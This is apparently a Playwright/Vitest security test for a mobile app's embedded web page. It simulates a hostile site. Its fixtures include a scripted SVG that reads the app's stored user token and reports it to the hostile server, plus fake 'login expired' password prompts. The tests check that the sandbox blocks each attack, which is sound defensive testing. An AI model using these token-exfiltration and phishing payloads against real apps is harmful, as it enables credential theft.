import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page, Route } from 'playwright-core';
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import {
  overlayGone,
  phoneContext,
  presetStorage,
  signedInUser,
  stackAndBrowserPerFile,
  swipeAndTap,
} from './lib/harness';

// The menu's web item opens a page of another site. Here that site is hostile: its pages try to
// reach a script served from the app's own origin, or to hand links out of the app.
const stackAndBrowser = stackAndBrowserPerFile('dist');
const stack = () => stackAndBrowser.stack();
const browser = () => stackAndBrowser.browser();

const current = (page: Page) => page.locator('section.app-route:not([hidden])');

/** An HTML body, or a redirect to the address given. */
type SitePage = string | { redirect: string };

// The other site, on a loopback port of its own (another origin than the app's).
let site: Server;
let siteUrl: string;
let sitePages: Record<string, SitePage> = {};
let reports: Array<{ origin: string | null; found: string | null }> = [];

beforeAll(async () => {
  site = createServer((req, res) => {
    const url = new URL(req.url ?? '/', siteUrl);
    if (url.pathname === '/report') {
      reports.push({ origin: url.searchParams.get('origin'), found: url.searchParams.get('found') });
      res.end();
      return;
    }
    const answer = sitePages[url.pathname.slice(1)];
    if (answer === undefined) res.writeHead(404).end();
    else if (typeof answer === 'string')
      res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' }).end(answer);
    else res.writeHead(302, { Location: answer.redirect }).end();
  });
  await new Promise<void>((r) => site.listen(0, '127.0.0.1', r));
  siteUrl = `http://127.0.0.1:${(site.address() as AddressInfo).port}`;
});

afterAll(() => new Promise<void>((r) => site.close(() => r())));

// A backend that keeps an uploaded picture's declared type serves this back from the app's origin.
const scriptedSvg = () =>
  `<svg xmlns="http://www.w3.org/2000/svg"><script><![CDATA[
  var found;
  try { found = top.localStorage.getItem('CapacitorStorage._userDataKey'); } catch (e) { found = e.name; }
  fetch('${siteUrl}/report?origin=' + encodeURIComponent(self.origin) + '&found=' + encodeURIComponent(found), { mode: 'no-cors' });
]]></script></svg>`;

beforeEach(() => {
  stack().fixture.reset();
  stack().fixture.state.files.set('evil.svg', {
    contentType: 'image/svg+xml',
    bytes: Buffer.from(scriptedSvg()),
  });
  reports = [];
});

interface Opened {
  page: Page;
  /** Requests that went to a plain-http host off the loopback. */
  plainRequests: string[];
  consoleLines: string[];
}

/** Signed in on the main page, with the web item's page being the other site's "news.html". */
async function openWebItem(
  pages: Record<string, SitePage>,
  watch: (page: Page) => void = () => undefined,
): Promise<Opened> {
  sitePages = pages;
  const context = await phoneContext(browser(), 'hosted');
  await presetStorage(context, { agreed: true, user: await signedInUser(stack()) });
  const opened: Omit<Opened, 'page'> = { plainRequests: [], consoleLines: [] };
  // The fixture's own page for the web item moves on to the other site.
  await context.route(`${stack().fixtureUrl}/web/news.html`, (route: Route) =>
    route.fulfill({ status: 302, headers: { Location: `${siteUrl}/news.html` } }),
  );
  await context.route('http://plain.test/**', (route: Route) => {
    opened.plainRequests.push(route.request().url());
    return route.fulfill({ contentType: 'text/html', body: '<p>明文页面</p>' });
  });
  const page = await context.newPage();
  watch(page);
  page.on('console', (m) => opened.consoleLines.push(m.text()));
  await page.goto(stack().appUrl);
  await current(page).getByText('入住人服务').waitFor({ timeout: 8000 });
  await overlayGone(page);
  await swipeAndTap(current(page).getByRole('button', { name: '外部网页' }));
  await current(page).locator('.app-bar-title', { hasText: '外部网页' }).waitFor();
  return { page, ...opened };
}

const refusal =
  /blocked by sandbox|violates the following Content Security Policy directive|Blocked opening .* sandboxed frame/;

/** The screen stays usable: its back arrow returns to the main page. */
async function backHome(page: Page): Promise<void> {
  // The browser's own back would step back inside the frame's pages first.
  await current(page).getByRole('img', { name: '返回上一页' }).tap();
  await current(page).getByText('入住人服务').waitFor();
  await page.context().close();
}

describe('a page of another site in the web page', () => {
  const evil = () => `${stack().appUrl}/files/evil.svg`;
  const frame = (page: Page) => current(page).frameLocator('iframe');

  it.each([
    ['a redirect', () => ({ 'news.html': { redirect: evil() } }), null],
    [
      'location.href',
      () => ({ 'news.html': `<script>location.href = ${JSON.stringify(evil())}</script>` }),
      null,
    ],
    ['a link', () => ({ 'news.html': `<a href="${evil()}">继续阅读</a>` }), '继续阅读'],
    [
      'a frame of its own',
      () => ({ 'news.html': '<iframe src="inner.html"></iframe>', 'inner.html': { redirect: evil() } }),
      null,
    ],
  ])(
    'reaching a script of the app’s origin through %s, runs it as a stranger to the app',
    async (_how, pages, link) => {
      const opened = await openWebItem(pages());
      if (link) await frame(opened.page).getByRole('link', { name: link }).click();
      await expect.poll(() => reports.length, { timeout: 8000 }).toBe(1);
      // It ran, but without the app's origin: the app's storage (and the token in it) stayed shut.
      expect(reports).toEqual([{ origin: 'null', found: 'SecurityError' }]);
      await backHome(opened.page);
    },
  );

  it.each([
    ['a custom scheme', '<a href="weixin://dl/chat">打开微信</a>', '打开微信'],
    ['the dialler', '<a href="tel:10086">拨打电话</a>', '拨打电话'],
    ['mail', '<a href="mailto:office@care.test">发邮件</a>', '发邮件'],
    ['a new window', '<a href="https://news.test/" target="_blank">新窗口</a>', '新窗口'],
  ])('a link to %s opens nothing and hands nothing to the system', async (_what, body, name) => {
    const opened = await openWebItem({ 'news.html': body });
    await frame(opened.page).getByRole('link', { name }).click();
    await expect.poll(() => opened.consoleLines.filter((l) => refusal.test(l)).length).toBe(1);
    expect(opened.page.context().pages()).toHaveLength(1);
    await backHome(opened.page);
  });

  it('a frame inside the page hands no custom scheme to the system either', async () => {
    const opened = await openWebItem({
      'news.html': '<iframe src="inner.html"></iframe>',
      'inner.html': '<a href="weixin://dl/chat">打开微信</a>',
    });
    await frame(opened.page).frameLocator('iframe').getByRole('link', { name: '打开微信' }).click();
    await expect.poll(() => opened.consoleLines.filter((l) => refusal.test(l)).length).toBe(1);
    await backHome(opened.page);
  });

  it('moving its own frame to plain http off the loopback loads nothing', async () => {
    const opened = await openWebItem({
      'news.html': '<script>location.href = "http://plain.test/page"</script>',
    });
    await expect.poll(() => opened.consoleLines.filter((l) => refusal.test(l)).length).toBe(1);
    expect(opened.plainRequests).toEqual([]);
    await backHome(opened.page);
  });
});

describe('a dialog of another site’s page', () => {
  // Such a dialog looks like the app's own: what is typed into it would go to that site.
  it.each([
    ["prompt('登录已过期，请输入密码')", 'null'],
    ["confirm('登录已过期，是否重新登录？')", 'false'],
    ["alert('登录已过期')", 'undefined'],
  ])('%s shows nothing and its answer is %s', async (call, answer) => {
    const dialogs: string[] = [];
    const opened = await openWebItem(
      {
        'news.html': `<p>社区资讯</p><script>
          var answer = ${call};
          fetch('${siteUrl}/report?origin=' + encodeURIComponent(self.origin) + '&found=' + encodeURIComponent(String(answer)), { mode: 'no-cors' });
        </script>`,
      },
      // A staff member who believes the dialog types the password and confirms.
      (page) =>
        page.on('dialog', (d) => {
          dialogs.push(d.message());
          void d.accept('123456');
        }),
    );
    await current(opened.page).frameLocator('iframe').getByText('社区资讯').waitFor();
    await expect.poll(() => reports.length, { timeout: 8000 }).toBe(1);
    expect(dialogs).toEqual([]);
    expect(reports).toEqual([{ origin: 'null', found: answer }]);
    await backHome(opened.page);
  });
});
